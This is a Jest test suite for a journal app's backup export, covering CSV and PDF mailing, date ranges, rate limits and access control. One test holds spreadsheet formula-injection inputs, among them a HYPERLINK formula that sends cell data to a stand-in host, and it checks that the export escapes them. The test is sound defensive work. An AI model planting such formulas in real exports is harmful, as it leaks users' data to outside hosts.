// Journal exports: "createBackup" mails the caller's own moments of the range
// to the account's address, once per type per week, and records a Backup
// that only its user reads.
import { execFileSync } from 'node:child_process';
import { mkdtempSync, rmSync, writeFileSync } from 'node:fs';
import { tmpdir } from 'node:os';
import path from 'node:path';

import { parse } from 'csv-parse/sync';

import { TINY_JPEG_BASE64 } from '../../test/app/journal/photos';
import {
  backendOrigin,
  createObject,
  findObjects,
  type OutboxMessage,
  pointer,
  readOutbox,
} from '../../test/backend-lane/admin';
import { callFunction, ownerOnly, request, type Session, signUp } from './rest';
import { bucket, credentialsFor, endpoint, uploadWith } from './support/uploads';

// This has to stay above the 30 seconds mailsTo may wait. With jest's usual five seconds a late
// mail would end the test before mailsTo could report which address got none.
jest.setTimeout(60_000);

type Attachment = { id: string; name: string; type: string; size: number };

/**
 * Writes the moment through the admin helper, with the pointer and the ACL of its user set by
 * hand. Without a photo the spread of null adds nothing, so the record has no imageFile field at
 * all.
 */
async function moment(user: Session, dayId: string, text: string, photo?: { name: string; url: string }) {
  return createObject('Moment', {
    user: pointer('_User', user.userId),
    dayId,
    text,
    ACL: ownerOnly(user),
    ...(photo ? { imageFile: { __type: 'File', ...photo } } : null),
  });
}

/**
 * Uploads a small JPEG with the user's own upload credentials and returns what a moment's
 * imageFile needs. The key is the credentials' prefix plus the name; the returned name leaves the
 * prefix out, while the URL contains the whole key.
 */
async function storedPhoto(user: Session): Promise<{ name: string; url: string }> {
  const credentials = await credentialsFor(user);
  const name = `${'p'.repeat(32)}_${user.userId}-photo.jpg`;
  const key = `${credentials.prefix}${name}`;
  // uploadWith takes a list of batches and answers one list of results per batch, so the double
  // brackets pick the first upload of the first batch.
  const [[result]] = await uploadWith([
    { credentials, uploads: [{ key, base64: TINY_JPEG_BASE64, contentType: 'image/jpeg' }] },
  ]);
  expect(result).toEqual({ ok: true });
  return { name, url: `${endpoint()}/${bucket()}/${key}` };
}

/** The mails to the address once `count` of them have arrived. */
async function mailsTo(address: string, count = 1): Promise<OutboxMessage[]> {
  // Mails arrive some time after the function has answered, so the outbox is polled: up to 300
  // reads with 100 ms between them. `waited` counts the pauses alone; the time of the reads comes
  // on top.
  for (let waited = 0; waited < 30_000; waited += 100) {
    const mails = await readOutbox(address);
    if (mails.length >= count) return mails;
    await new Promise((resolve) => setTimeout(resolve, 100));
  }
  throw new Error(`no mail to ${address}`);
}

/**
 * The key is a parameter so that a test can try a wrong one. The response is returned without a
 * check of its status, which that test needs to see.
 */
async function attachmentBytes(attachment: Attachment, masterKey = process.env.LUMETTA_TEST_MASTER_KEY!) {
  return fetch(`${backendOrigin()}/dev/outbox/attachments/${attachment.id}`, {
    headers: { 'X-Parse-Master-Key': masterKey },
  });
}

async function csvRows(mail: OutboxMessage): Promise<string[][]> {
  const [attachment] = (mail as OutboxMessage & { attachments: Attachment[] }).attachments;
  expect(attachment).toMatchObject({ type: 'text/csv', name: expect.stringMatching(/\.csv$/) });
  const response = await attachmentBytes(attachment);
  const bytes = Buffer.from(await response.arrayBuffer());
  expect(bytes.length).toBe(attachment.size);
  // `bom` drops a byte order mark at the start of the file. Left in, it would become part of the
  // first heading, which would then no longer equal "Day".
  return parse(bytes, { bom: true }) as string[][];
}

/** The text pdftotext reads from a PDF. */
function pdfText(bytes: Buffer): string {
  const folder = mkdtempSync(path.join(tmpdir(), 'export-test-'));
  try {
    writeFileSync(path.join(folder, 'export.pdf'), bytes);
    return execFileSync('pdftotext', [path.join(folder, 'export.pdf'), '-'], { encoding: 'utf8' });
  } finally {
    rmSync(folder, { recursive: true, force: true });
  }
}

const createBackup = (user: Session, params: Record<string, unknown>) =>
  callFunction('createBackup', params, user);

/** A local date with its offset, as the app sends it. */
const at = (dayId: string, time = '00:00:00.000', offset = '+02:00') => `${dayId}T${time}${offset}`;

describe('createBackup', () => {
  let owner: Session;
  let other: Session;
  // One moment on each edge of the range 2 to 5 March, one just outside on either side, and one of
  // another user inside it. `owner` exports a CSV in the first test alone: a second one would be
  // refused, as one per week is allowed, so the other exports sign up users of their own.
  beforeAll(async () => {
    owner = await signUp();
    other = await signUp();
    await moment(owner, '2026-03-01', 'before the range');
    await moment(owner, '2026-03-02', 'first day, "quoted", with a comma');
    await moment(owner, '2026-03-05', 'last day');
    await moment(owner, '2026-03-06', 'after the range');
    await moment(other, '2026-03-03', 'another user in the range');
  });

  it('mails a CSV of exactly the caller’s moments in the range to the account’s address only', async () => {
    // Midnight of 2 March at +02:00 is 22:00 of 1 March in UTC. A range cut by UTC days would
    // therefore take in the moment of 1 March. The end at 18:30 still includes the whole of 5
    // March.
    const answer = await createBackup(owner, {
      type: 'csv',
      startDate: at('2026-03-02'),
      endDate: at('2026-03-05', '18:30:00.000'),
      // Not read: the address is the account's own.
      email: 'someone-else@example.test',
      to: 'someone-else@example.test',
    });
    expect(answer).toEqual({ result: { queued: true } });

    const [mail] = await mailsTo(owner.email);
    // Checked after the owner's mail has arrived. Before that, an empty outbox would prove
    // nothing, since no mail might have gone out yet.
    expect(await readOutbox('someone-else@example.test')).toEqual([]);
    const rows = await csvRows(mail);
    expect(rows[0]).toEqual(['Day', 'Written at', 'Text', 'Photos']);
    // The quotes and the comma have to survive the way through the CSV, and the rows come in the
    // order of their days. The column in between, the time of writing, is left out because it
    // differs with each run.
    expect(rows.slice(1).map(([day, , text]) => [day, text])).toEqual([
      ['2026-03-02', 'first day, "quoted", with a comma'],
      ['2026-03-05', 'last day'],
    ]);

    // Readable with the master key only.
    expect((await attachmentBytes(mail.attachments![0] as Attachment, 'not-the-key')).status).toBe(403);
  });

  // In the last case midnight of 6 March at +09:00 is 15:00 of 5 March in UTC, so counting by UTC
  // would add the moment of 5 March. A missing start or end leaves that side of the range open,
  // and an end at 09:00 still takes its whole day.
  it.each([
    ['no dates: every moment', {}, ['2026-03-01', '2026-03-02', '2026-03-05', '2026-03-06']],
    ['a start only', { startDate: at('2026-03-05') }, ['2026-03-05', '2026-03-06']],
    ['an end only', { endDate: at('2026-03-01', '09:00:00.000') }, ['2026-03-01']],
    // The day at the sender's place counts, not the day in UTC.
    ['a start late in UTC', { startDate: at('2026-03-06', '00:00:00.000', '+09:00') }, ['2026-03-06']],
  ])('takes the range from %s', async (_case, range, days) => {
    const user = await signUp();
    for (const dayId of ['2026-03-01', '2026-03-02', '2026-03-05', '2026-03-06']) {
      await moment(user, dayId, `moment of ${dayId}`);
    }
    // The nulls stand for dates that were not chosen and must count as missing. `range` is spread
    // after them, so a case replaces just the ones it names.
    expect(await createBackup(user, { type: 'csv', startDate: null, endDate: null, ...range })).toEqual({
      result: { queued: true },
    });
    const rows = await csvRows((await mailsTo(user.email))[0]);
    expect(rows.slice(1).map(([day]) => day)).toEqual(days);
  });

  it('mails a PDF with the moments’ days, texts and photos', async () => {
    const user = await signUp();
    await moment(user, '2026-04-10', 'a pdf moment with a photo', await storedPhoto(user));
    await moment(user, '2026-04-11', 'a second pdf moment');
    await moment(other, '2026-04-10', 'not this one');
    expect(await createBackup(user, { type: 'pdf', startDate: null, endDate: null })).toEqual({
      result: { queued: true },
    });
    const [mail] = await mailsTo(user.email);
    const [attachment] = mail.attachments as Attachment[];
    expect(attachment).toMatchObject({ type: 'application/pdf', name: expect.stringMatching(/\.pdf$/) });
    const bytes = Buffer.from(await (await attachmentBytes(attachment)).arrayBuffer());
    expect(bytes.subarray(0, 5).toString()).toBe('%PDF-');
    expect(bytes.length).toBe(attachment.size);
    // One embedded image: the photo.
    expect(bytes.toString('latin1').match(/\/Subtype \/Image/g)).toHaveLength(1);

    const text = pdfText(bytes);
    expect(text).toContain('Friday, April 10, 2026');
    expect(text).toContain('a pdf moment with a photo');
    expect(text).toContain('a second pdf moment');
    expect(text).not.toContain('not this one');
  });

  // Each moment's text, and the line the PDF shows for it: exactly the text,
  // but for one mark for each character its font cannot draw.
  const MARK = '\uFFFD';
  const texts: [string, string][] = [
    ['Café crème, Ελληνικά, Привет', 'Café crème, Ελληνικά, Привет'],
    ['naïve Ǆ ß ğ ő Ł ½ – “quoted” …', 'naïve Ǆ ß ğ ő Ł ½ – “quoted” …'],
    ['a smile 😊 today', `a smile ${MARK} today`],
    ['words\tapart', 'words apart'],
    ['family 👨‍👩‍👧, flag 🇫🇷, thumbs 👍🏽', `family ${MARK}, flag ${MARK}, thumbs ${MARK}`],
    // A variation selector picks how a character looks; the font draws © plainly.
    ['tea ☕️ and ©️', `tea ${MARK} and ©`],
    ['日本語 and שלום', `${MARK.repeat(3)} and ${MARK.repeat(4)}`],
  ];

  it('writes every character of a moment into the PDF, or one mark where its font has none', async () => {
    const user = await signUp();
    for (const [index, [text]] of texts.entries()) await moment(user, `2026-05-${10 + index}`, text);
    await createBackup(user, { type: 'pdf' });
    const [attachment] = (await mailsTo(user.email))[0].attachments as Attachment[];
    const lines = pdfText(Buffer.from(await (await attachmentBytes(attachment)).arrayBuffer())).split('\n');
    for (const [, shown] of texts) expect(lines).toContain(shown);
  });

  it('writes every character of a moment into the CSV unchanged', async () => {
    const user = await signUp();
    for (const [index, [text]] of texts.entries()) await moment(user, `2026-05-${10 + index}`, text);
    await createBackup(user, { type: 'csv' });
    const rows = await csvRows((await mailsTo(user.email))[0]);
    expect(rows.slice(1).map(([, , text]) => text)).toEqual(texts.map(([text]) => text));
  });

  it('writes a cell a spreadsheet would run as a formula with a leading apostrophe, and no other', async () => {
    // Each moment's text, and its cell as the CSV holds it.
    const cells: [string, string][] = [
      ['=HYPERLINK("http://example.test/?q="&A1,"open")', `'=HYPERLINK("http://example.test/?q="&A1,"open")`],
      ['+1 for the sunshine', "'+1 for the sunshine"],
      ['-5 degrees and still out', "'-5 degrees and still out"],
      ['@home all day', "'@home all day"],
      ['\t=1+1', "'\t=1+1"],
      ['\r=1+1', "'\r=1+1"],
      ['2 + 2 = 4, -1, @noon', '2 + 2 = 4, -1, @noon'],
      ["'already marked", "'already marked"],
      ['', ''],
    ];
    const user = await signUp();
    for (const [index, [text]] of cells.entries()) await moment(user, `2026-06-${10 + index}`, text);
    await createBackup(user, { type: 'csv' });
    const rows = await csvRows((await mailsTo(user.email))[0]);
    expect(rows.slice(1).map(([day, , text]) => [day, text])).toEqual(
      cells.map(([, cell], index) => [`2026-06-${10 + index}`, cell]),
    );
  });

  it('refuses a second export of a type within the week, not of the other type', async () => {
    const user = await signUp();
    expect((await createBackup(user, { type: 'csv' })).result).toEqual({ queued: true });
    expect(await createBackup(user, { type: 'csv' })).toMatchObject({
      code: 142,
      error: expect.stringContaining('one per type per 7 days'),
    });
    expect((await createBackup(user, { type: 'pdf' })).result).toEqual({ queued: true });
    // Waits for both mails, the CSV and the PDF. The records are compared after sorting, since the
    // query names no order, and the refused third request must not have left one.
    await mailsTo(user.email, 2);
    const backups = await findObjects('Backup', { user: pointer('_User', user.userId) });
    expect(backups.map((backup) => backup.type).sort()).toEqual(['csv', 'pdf']);
  });

  it('refuses two requests at once but one', async () => {
    const user = await signUp();
    // Three requests start together. A limit that first looked for an earlier Backup and then
    // wrote its own could let several through. Which one wins is open, so the answers are counted.
    const answers = await Promise.all([1, 2, 3].map(() => createBackup(user, { type: 'csv' })));
    expect(answers.filter((answer) => answer.result).length).toBe(1);
  });

  // Malformed parameters give 162, a well-formed PDF range that is too long gives 142. That no
  // Backup is recorded matters because a record would use up the week's export of that type.
  it.each([
    ['a type it does not make', { type: 'xls' }, 162],
    ['no type', {}, 162],
    ['a date that is not one', { type: 'csv', startDate: 'yesterday' }, 162],
    ['a date without its offset', { type: 'csv', startDate: '2026-03-02T00:00:00' }, 162],
    ['a date that is not text', { type: 'csv', endDate: 12 }, 162],
    ['a start after the end', { type: 'csv', startDate: at('2026-03-05'), endDate: at('2026-03-02') }, 162],
    ['a PDF over 366 days', { type: 'pdf', startDate: at('2025-01-01'), endDate: at('2026-01-03') }, 142],
  ])('refuses %s and records nothing', async (_case, params, code) => {
    const user = await signUp();
    expect((await createBackup(user, params)).code).toBe(code);
    expect(await findObjects('Backup', { user: pointer('_User', user.userId) })).toEqual([]);
  });

  it('takes a PDF of exactly 366 days, and a CSV of any span', async () => {
    const user = await signUp();
    // 2025 has 365 days, so 2 January 2026 lies exactly 366 days after 1 January 2025 and is
    // accepted. The refused case above ends one day later, at 367.
    const exactly = { startDate: '2025-01-01T00:00:00.000Z', endDate: '2026-01-02T00:00:00.000Z' };
    expect((await createBackup(user, { type: 'pdf', ...exactly })).result).toEqual({ queued: true });
    const long = { startDate: at('2020-01-01'), endDate: at('2026-01-03') };
    expect((await createBackup(user, { type: 'csv', ...long })).result).toEqual({ queued: true });
  });

  it('counts a PDF without a start from the account’s creation', async () => {
    const user = await signUp();
    // A missing start does not get a PDF around the limit of 366 days: the span runs from the
    // sign-up a moment ago to the end date, which has to be further away than that.
    expect((await createBackup(user, { type: 'pdf', endDate: at('2028-06-01') })).code).toBe(142);
  });

  it('needs a signed-in user', async () => {
    expect((await callFunction('createBackup', { type: 'csv' })).code).toBe(206);
  });

  it('lets only its user read the Backup record', async () => {
    const user = await signUp();
    await createBackup(user, { type: 'csv' });
    const [backup] = await findObjects('Backup', { user: pointer('_User', user.userId) });
    expect(backup).toMatchObject({ type: 'csv', ACL: { [user.userId]: { read: true } } });
    const path = `/classes/Backup/${String(backup.objectId)}`;
    expect((await request('GET', path, undefined, user)).status).toBe(200);
    // To a stranger the record looks as if it did not exist: 404 by its id, and an empty list from
    // the query below.
    expect((await request('GET', path, undefined, other)).status).toBe(404);
    expect((await request('GET', '/classes/Backup', undefined, other)).body.results).toEqual([]);
    // Clients never write them.
    expect((await request('PUT', path, { type: 'pdf' }, user)).status).not.toBe(200);
    expect(
      (await request('POST', '/classes/Backup', { type: 'csv', user: pointer('_User', user.userId) }, user))
        .status,
    ).not.toBe(201);
  });
});
